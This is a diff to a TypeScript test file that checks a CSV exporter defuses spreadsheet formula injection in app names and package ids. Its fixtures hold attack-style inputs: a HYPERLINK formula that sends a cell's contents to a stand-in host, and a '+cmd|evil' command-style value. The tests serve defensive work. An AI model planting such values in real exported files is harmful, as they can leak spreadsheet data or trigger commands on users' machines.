@@ -1,4 +1,9 @@
-import { HISTORY_CSV_HEADER, usageHistoryCsv, type HistoryRecord } from './usageHistoryCsv';
+import {
+  csvField,
+  HISTORY_CSV_HEADER,
+  usageHistoryCsv,
+  type HistoryRecord,
+} from './usageHistoryCsv';
 
 function record(
   day: string,
@@ -58,5 +63,46 @@ describe('the history as CSV', () => {
 
   it('is only the header when nothing was recorded', () => {
     expect(usageHistoryCsv([], new Map())).toBe(HISTORY_CSV_HEADER);
+  });
+
+  it('neutralises a name or package id a spreadsheet would run as a formula', () => {
+    const csv = usageHistoryCsv(
+      [
+        record('2026-12-14', 'a', 1, '=HYPERLINK("http://x.example/?"&A1,"Abrir")', '+cmd|evil'),
+        record('2026-12-15', 'b', 2, '@SUM(A1:A9)', '-2+3'),
+      ],
+      new Map([['a', 60]]),
+    );
+    expect(csv.split('\n').slice(1)).toEqual([
+      '2026-12-14,"\'=HYPERLINK(""http://x.example/?""&A1,""Abrir"")",\'+cmd|evil,1,60',
+      "2026-12-15,'@SUM(A1:A9),'-2+3,2,",
+    ]);
+  });
+});
+
+describe('one CSV field', () => {
+  it.each([
+    ['plain text', 'YouTube', 'YouTube'],
+    ['a leading =', '=1+1', "'=1+1"],
+    ['a leading +', '+34 600', "'+34 600"],
+    ['a leading -', '-1', "'-1"],
+    ['a leading @', '@cmd', "'@cmd"],
+    ['a leading tab', '\t=1', "'\t=1"],
+    ['a leading carriage return, quoted for its line break', '\r=1', '"\'\r=1"'],
+    ['a formula that also holds a comma', '=SUM(A1,B1)', '"\'=SUM(A1,B1)"'],
+    ['a sign later in the text', 'a=b+c-d@e', 'a=b+c-d@e'],
+    ['a lone quote', '"', '""""'],
+    ['empty text', '', ''],
+  ])('%s', (_case, value, expected) => {
+    expect(csvField(value)).toBe(expected);
+  });
+
+  it.each([
+    [3600, '3600'],
+    [0, '0'],
+    [null, ''],
+    [undefined, ''],
+  ])('writes %p as %p', (value, expected) => {
+    expect(csvField(value)).toBe(expected);
   });
 });
